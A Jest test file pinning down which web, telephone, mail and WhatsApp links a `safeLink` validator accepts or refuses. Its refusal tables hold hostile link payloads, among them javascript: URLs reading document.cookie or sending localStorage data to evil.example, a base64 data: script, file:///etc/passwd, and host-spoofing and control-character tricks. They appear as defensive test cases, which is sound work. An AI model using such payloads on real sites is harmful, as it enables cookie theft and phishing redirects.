/*
 * Pins down which links `safeLink` lets through for each kind and what it answers otherwise. Three
 * tables feed it: links that pass, values refused as web links, and refusals for the telephone,
 * mail and chat kinds. The function only inspects its input, so nothing is opened and the rows can
 * stand in any order. A new pattern or kind needs rows on both sides, since a looser pattern shows
 * up only in the refusals.
 */
import { safeLink, type LinkKind } from './safeLink';

/**
 * Written out here instead of taken from `REFUSED_MESSAGE`, so a change to the wording fails the
 * tests. Every refusal of a web link carries this one text, whatever the reason.
 */
const WEB_REFUSED = 'This link cannot be opened: it is not a web address';

describe('links a screen may open', () => {
  // Each row holds the kind, the link as stored and the link expected back. Only the ends are
  // trimmed: the row with blanks and a newline around it loses them, while capitals, a blank
  // inside the path, ports and query strings come back unchanged.
  it.each<[LinkKind, unknown, string]>([
    ['web', 'https://zoom.us/j/81234566001?pwd=abc', 'https://zoom.us/j/81234566001?pwd=abc'],
    ['web', 'http://files.example.com/notes.pdf', 'http://files.example.com/notes.pdf'],
    ['web', '  https://files.example.com/a.pdf \n', 'https://files.example.com/a.pdf'],
    ['web', 'HTTPS://Files.Example.com/Slides.pdf', 'HTTPS://Files.Example.com/Slides.pdf'],
    ['web', 'https://192.168.1.10:8443/rec', 'https://192.168.1.10:8443/rec'],
    ['web', 'https://[::1]:8080/', 'https://[::1]:8080/'],
    ['web', 'https://files.example.com/my notes.pdf', 'https://files.example.com/my notes.pdf'],
    ['web', 'https://example.com', 'https://example.com'],
    ['tel', 'tel:+919876543210', 'tel:+919876543210'],
    ['tel', 'tel:04712345678', 'tel:04712345678'],
    [
      'mailto',
      'mailto:help@orvellis.in?subject=Support%20Request%20Mail&body=type%20your%20request%20here',
      'mailto:help@orvellis.in?subject=Support%20Request%20Mail&body=type%20your%20request%20here',
    ],
    ['mailto', 'mailto:office@branch.example.co.in', 'mailto:office@branch.example.co.in'],
    ['whatsapp', 'https://wa.me/919876543210', 'https://wa.me/919876543210'],
    ['whatsapp', 'https://wa.me/919876543210?text=Hi', 'https://wa.me/919876543210?text=Hi'],
    [
      'whatsapp',
      'https://api.whatsapp.com/send?phone=919876543210',
      'https://api.whatsapp.com/send?phone=919876543210',
    ],
  ])('%s link %j is opened as %j', (kind, link, url) => {
    expect(safeLink(link, kind)).toEqual({ ok: true, url });
  });

  // The rows stop at different steps. Numbers, maps, null and undefined fail the string check, and
  // blanks become empty after trimming. A tab or newline inside the link is caught by the control
  // character check, before any pattern runs. A link with three slashes does match the web
  // pattern, but with an empty host, which the host pattern refuses; user information fails there
  // too, because the host pattern has no place for an @ sign.
  it.each<[string, unknown]>([
    ['script', 'javascript:alert(document.cookie)'],
    ['script in capitals', 'JavaScript:alert(1)'],
    ['script behind blanks', '   javascript:fetch("//evil.example/"+localStorage.key(0))'],
    ['script with a tab in its scheme', 'java\tscript:alert(1)'],
    ['script with a newline in its scheme', 'java\nscript:alert(1)'],
    ['inline data', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['a local file', 'file:///etc/passwd'],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
    ['blob', 'blob:https://example.com/1234'],
    ['vbscript', 'vbscript:msgbox(1)'],
    ['a relative path', '/recordings/1'],
    ['a link without scheme', 'zoom.us/j/123'],
    ['a scheme-relative link', '//evil.example/x'],
    ['no host', 'https://'],
    ['no host but a path', 'https:///etc/passwd'],
    ['a host with blanks', 'https://evil example.com/'],
    ['user information before the host', 'https://zoom.us@evil.example/j/1'],
    ['a backslash trick', 'https:\\\\evil.example\\x'],
    ['a single-slash web link', 'https:/evil.example'],
    ['an empty link', ''],
    ['only blanks', '   '],
    ['a number', 81234566001],
    ['nothing', undefined],
    ['null', null],
    ['a map', { url: 'https://example.com' }],
    ['a telephone link where a web link belongs', 'tel:+919876543210'],
    ['a mail link where a web link belongs', 'mailto:a@b.co'],
    ['a newline inside the path', 'https://example.com/a\nb'],
    ['a tab inside the host', 'https://exa\tmple.com/'],
    ['a carriage return before the query', 'https://example.com/a\r?b=1'],
    ['a delete character inside the path', 'https://example.com/a\u007Fb'],
    ['a C1 control inside the path', 'https://example.com/a\u0085b'],
  ])('refuses %s as a web link', (_case, link) => {
    expect(safeLink(link, 'web')).toEqual({ ok: false, message: WEB_REFUSED });
  });

  // The patterns are anchored at both ends, so a valid piece inside a longer link is not enough. A
  // telephone number may have 1 to 15 digits, so the row with 16 is refused, as are blanks between
  // digits. A chat link must use https and carry 6 to 15 digits, after which only a query may
  // follow: a further path element or a fragment is refused.
  it.each<[LinkKind, string, string]>([
    ['tel', 'tel:+91 98765 43210', 'This phone number cannot be called'],
    ['tel', 'tel:+91abc', 'This phone number cannot be called'],
    ['tel', 'tel:+91;ext=javascript:alert(1)', 'This phone number cannot be called'],
    ['tel', 'tel:', 'This phone number cannot be called'],
    ['tel', 'tel:+1234567890123456', 'This phone number cannot be called'],
    ['tel', 'https://example.com', 'This phone number cannot be called'],
    ['mailto', 'mailto:', 'This e-mail address cannot be opened'],
    ['mailto', 'mailto:no-at-sign', 'This e-mail address cannot be opened'],
    ['mailto', 'mailto:a b@c.com', 'This e-mail address cannot be opened'],
    ['mailto', 'javascript:alert(1)//mailto:a@b.co', 'This e-mail address cannot be opened'],
    ['whatsapp', 'https://wa.me/', 'This WhatsApp number cannot be opened'],
    ['whatsapp', 'https://wa.me/91abc', 'This WhatsApp number cannot be opened'],
    ['whatsapp', 'http://wa.me/919876543210', 'This WhatsApp number cannot be opened'],
    [
      'whatsapp',
      'https://wa.me.evil.example/919876543210',
      'This WhatsApp number cannot be opened',
    ],
    [
      'whatsapp',
      'https://evil.example/?wa.me/919876543210',
      'This WhatsApp number cannot be opened',
    ],
    ['whatsapp', 'javascript:alert(1)', 'This WhatsApp number cannot be opened'],
    ['whatsapp', 'https://wa.me/919876543210/../x', 'This WhatsApp number cannot be opened'],
    ['whatsapp', 'https://wa.me/919876543210/x', 'This WhatsApp number cannot be opened'],
    ['whatsapp', 'https://wa.me/919876543210#x', 'This WhatsApp number cannot be opened'],
    [
      'whatsapp',
      'https://api.whatsapp.com/send?phone=919876543210/../x',
      'This WhatsApp number cannot be opened',
    ],
    ['whatsapp', 'https://wa.me/9198765\n43210', 'This WhatsApp number cannot be opened'],
    ['tel', 'tel:+9198765\n43210', 'This phone number cannot be called'],
  ])('refuses the %s link %j', (kind, link, message) => {
    // The message follows the kind the screen asked for, not the link: a web address checked as
    // `tel` gives the telephone text.
    expect(safeLink(link, kind)).toEqual({ ok: false, message });
  });
});
